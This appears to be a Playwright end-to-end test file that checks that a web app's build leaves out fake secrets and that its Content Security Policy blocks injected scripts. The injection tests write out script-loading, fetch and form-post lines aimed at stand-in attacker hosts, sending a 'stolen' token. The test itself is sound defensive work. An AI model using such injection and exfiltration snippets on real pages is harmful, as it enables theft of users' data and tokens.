import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { expect, test } from './support/fixtures';
import { appIdle } from './support/idle';
import { openLoginForm, signInThroughForm, startSignedIn } from './support/sign-in';

// The remote-theme business's folder carries build data and secrets (fake values) beside what
// the app reads, as a real business's folder does.
const BUILD_ONLY = [
  'AIzaFAKE-push-service-key-remote-theme',
  'AIzaFAKE-ios-push-key-remote-theme',
  'fakeclientid.apps.googleusercontent.com',
  'Fake Holder Remote Theme',
  'fake-remote-theme.keystore',
  'fakefacebooksecret0000remotetheme',
  'fakecertificatepassword00remote',
  'googleServiceJson',
  'androidCertificate',
  'facebookSecret',
];

function bundleText(build: string): string {
  const folder = join(__dirname, '..', 'dist-e2e', build, 'browser');
  const texts: string[] = [];
  const walk = (path: string) => {
    for (const entry of readdirSync(path, { withFileTypes: true })) {
      if (entry.isDirectory()) walk(join(path, entry.name));
      else if (/\.(js|html|json|css)$/.test(entry.name))
        texts.push(readFileSync(join(path, entry.name), 'utf8'));
    }
  };
  walk(folder);
  return texts.join('\n');
}

test.describe('what a build ships', () => {
  test('a business folder with build data and secrets gives a bundle without them', () => {
    const shipped = bundleText('remote-theme');
    expect(shipped).toContain('Remote Theme Build');
    expect(BUILD_ONLY.filter((text) => shipped.includes(text))).toEqual([]);
  });

  test("under the page's security policy an injected script neither runs nor sends anywhere", async ({
    page,
  }) => {
    const violations: string[] = [];
    page.on('console', (message) => {
      if (message.text().includes('Content Security Policy')) violations.push(message.text());
    });
    await startSignedIn(page);
    await expect(page.locator('page-stores')).toBeVisible();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.head.append(script);
      const external = document.createElement('script');
      external.src = 'https://scripts.attacker.example/steal.js';
      const loaded = new Promise((resolve) => {
        external.onload = () => resolve('loaded');
        external.onerror = () => resolve('blocked');
      });
      document.head.append(external);
      const sent = await fetch('https://collect.attacker.example/', {
        method: 'POST',
        body: 'x',
      }).then(
        () => 'sent',
        () => 'blocked',
      );
      return { ran: (window as any).__injected === true, external: await loaded, sent };
    });
    expect(outcome).toEqual({ ran: false, external: 'blocked', sent: 'blocked' });
    expect(violations.length).toBeGreaterThanOrEqual(3);
  });

  test("under the page's security policy an injected form posts nowhere; the app's own forms still work", async ({
    page,
  }) => {
    const requested: string[] = [];
    page.on('request', (request) => requested.push(new URL(request.url()).host));
    // The sign-in form is one of the app's own: it is handled in the page under the policy.
    await openLoginForm(page);
    await signInThroughForm(page);
    await expect(page.locator('page-stores')).toBeVisible();
    const blocked = await page.evaluate(async () => {
      const violation = new Promise<string>((resolve) =>
        document.addEventListener('securitypolicyviolation', (event) =>
          resolve(event.effectiveDirective),
        ),
      );
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'https://collect.attacker.example/';
      const field = document.createElement('input');
      field.name = 'token';
      field.value = 'stolen';
      form.append(field);
      document.body.append(form);
      form.submit();
      return Promise.race([
        violation,
        new Promise((resolve) => setTimeout(() => resolve('not blocked'), 3000)),
      ]);
    });
    expect(blocked).toBe('form-action');
    // The browser may show its own error page in place of the blocked post by now.
    await appIdle(page).catch(() => undefined);
    expect(requested).not.toContain('collect.attacker.example');
    expect(page.url()).not.toContain('attacker');
  });
});
